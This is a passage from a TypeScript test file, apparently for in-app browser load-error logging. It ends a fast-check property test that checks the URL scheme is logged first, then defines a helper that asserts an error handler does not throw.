        // Waits for the launches the rule left running, so that a rejection nobody handles
        // surfaces while this test is still running.
        await new Promise((resolve) => setImmediate(resolve));
        // fast-check takes a returned false as a failure. The scheme line has to come first for
        // whatever address was drawn, whether or not the page is shown.
        return harness.lines[0].startsWith('code11 -10 url.scheme : ');
      }),
      { numRuns: 1000 },
    );
  });

  function failedLoadFor(text: string, shown: boolean, fails: boolean) {
    const harness = checkout({ shown, failFor: fails ? '' : undefined });
    harness.lines.length = 0;
    expect(() =>
      inappLoadError({ url: text, code: -10 }, { ...harness, raiseErrorFlag: () => undefined }),
    ).not.toThrow();
    return harness;
  }
});
